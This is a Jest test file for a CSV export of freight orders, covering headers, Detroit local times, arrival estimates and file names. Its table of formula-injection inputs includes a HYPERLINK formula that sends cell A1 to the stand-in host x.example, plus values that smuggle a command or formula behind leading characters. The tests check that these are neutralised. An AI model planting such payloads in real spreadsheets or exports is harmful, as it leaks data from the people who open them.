import Papa from 'papaparse';

import type { ArrivalEstimate } from '../../map/arrivalEstimate';
import { BYTE_ORDER_MARK, csvColumns, ordersCsv, ordersCsvFileName, type CsvOrder } from './orderCsv';

// Jest runs on Detroit's clock.
const COLUMNS = csvColumns('America/Detroit');

const order = (fields: Partial<CsvOrder>): CsvOrder => ({
  ReferenceNumber1: 'PO-1',
  OrderNumber: 1234567,
  StatusName: 'En Route',
  Pickup_Location: 'Detroit, MI',
  Pickup_DateTime: '2026-03-04T14:05:00',
  Delivery_Location: 'Toledo, OH',
  Delivery_DateTime: null,
  TotalDistance: 59.5,
  ...fields,
});

/** The cells as a spreadsheet reads them back. */
function cells(csv: string): string[][] {
  expect(csv.startsWith(BYTE_ORDER_MARK)).toBe(true);
  // The mark is one character and is cut off first, or it would stick to the first header cell.
  // The line ending is given and not guessed, since cells may hold line breaks of their own.
  const parsed = Papa.parse<string[]>(csv.slice(1), { newline: '\r\n' });
  expect(parsed.errors).toEqual([]);
  return parsed.data;
}

describe('ordersCsv', () => {
  it('writes a header naming the time zone and one line per order, in the given order, with local times', () => {
    const csv = ordersCsv([
      order({}),
      order({ ReferenceNumber1: 'PO-2', OrderNumber: null, TotalDistance: null }),
    ]);
    expect(cells(csv)).toEqual([
      [
        'Reference',
        'Pro #',
        'Status',
        'Pickup City',
        'Pickup Time (America/Detroit)',
        'Delivery City',
        'Delivery Time (America/Detroit)',
        'Miles',
        'Arrival (America/Detroit)',
        'Arrival Basis',
      ],
      ['PO-1', '1234567', 'En Route', 'Detroit, MI', '03/04/2026 09:05', 'Toledo, OH', '', '59.5', '', ''],
      ['PO-2', '', 'En Route', 'Detroit, MI', expect.any(String), 'Toledo, OH', '', '', '', ''],
    ]);
    expect(csv.split('\r\n')).toHaveLength(3);
  });

  it.each([
    [
      'a formula',
      '=HYPERLINK("http://x.example/?"&A1,"Track")',
      `'=HYPERLINK("http://x.example/?"&A1,"Track")`,
    ],
    ['a formula across lines', '=1+1\ncmd', `'=1+1\ncmd`],
    ['a plus', '+1-555', `'+1-555`],
    ['a minus', '-2+3', `'-2+3`],
    ['an at sign', '@SUM(A1)', `'@SUM(A1)`],
    ['a tab', '\t=1', `'\t=1`],
    ['a carriage return', '\r=1', `'\r=1`],
    ['a line feed before a formula', '\n=1+1', `'\n=1+1`],
    ['a space before a plus', ' +1-555', `' +1-555`],
    ['a no-break space before a minus', '\u00A0-2+3', `'\u00A0-2+3`],
    ['a zero-width space before an at sign', '\u200B@SUM(A1)', `'\u200B@SUM(A1)`],
    ['a byte order mark before a formula', '\uFEFF=1', `'\uFEFF=1`],
    ['blanks before a formula', ' \n\u200B =1', `' \n\u200B =1`],
    ['a leading space before words', ' Dock 4', ' Dock 4'],
    ['quotes and commas', 'Dock "B", door 4', 'Dock "B", door 4'],
    ['line breaks', 'Line one\r\nLine two', 'Line one\r\nLine two'],
    ['non-ASCII names', 'Zürich – Łódź 東京', 'Zürich – Łódź 東京'],
    ['an equals sign inside', 'A=B', 'A=B'],
  ])('keeps %s in one cell, never as a formula', (_, text, cell) => {
    const [, line] = cells(ordersCsv([order({ ReferenceNumber1: text, Pickup_Location: text })]));
    expect(line).toHaveLength(COLUMNS.length);
    expect([line[0], line[3]]).toEqual([cell, cell]);
  });

  it('writes the arrival of an order whose details are held: the estimate and how it compares, or the schedule', () => {
    const at = Date.UTC(2026, 2, 4, 19, 40); // 14:40 in Detroit
    const estimates: Record<string, ArrivalEstimate | null> = {
      late: {
        kind: 'estimate',
        place: 'Toledo, OH',
        pickup: false,
        arrival: at,
        verdict: { kind: 'late', minutes: 35 },
        miles: 118,
        speedMph: 50,
        reportedAt: at - 3 * 3600_000,
        breaks: [],
      },
      air: { kind: 'scheduled', place: 'Toledo, OH', arrival: at },
      old: { kind: 'none', place: 'Toledo, OH', reason: 'oldReport', reportAge: 3 * 3600_000 },
      unknown: null,
    };
    const rows = Object.keys(estimates).map((ref) => order({ ReferenceNumber1: ref }));
    const lines = cells(ordersCsv(rows, (o) => estimates[o.ReferenceNumber1])).slice(1);
    expect(lines.map((line) => line.slice(-2))).toEqual([
      ['03/04/2026 14:40', 'Estimate, late by 35 min'],
      ['03/04/2026 14:40', 'Scheduled'],
      ['', ''],
      ['', ''],
    ]);
  });

  it('writes negative and fractional miles as numbers', () => {
    const [, line] = cells(ordersCsv([order({ TotalDistance: -3.25 })]));
    // A number keeps its leading minus without an apostrophe, unlike the text "-2+3" above.
    expect(line[7]).toBe('-3.25');
  });

  it('writes only the header for no orders', () => {
    expect(cells(ordersCsv([]))).toEqual([COLUMNS]);
  });
});

// One minute before midnight and midnight itself: in a zone away from UTC, one of the two would
// get the wrong day if the name used the UTC date. Month and day are padded to two digits.
it('names the file after the local date', () => {
  expect(ordersCsvFileName(new Date(2026, 0, 5, 23, 59))).toBe('corvane-orders-2026-01-05.csv');
  expect(ordersCsvFileName(new Date(2026, 11, 31, 0, 0))).toBe('corvane-orders-2026-12-31.csv');
});
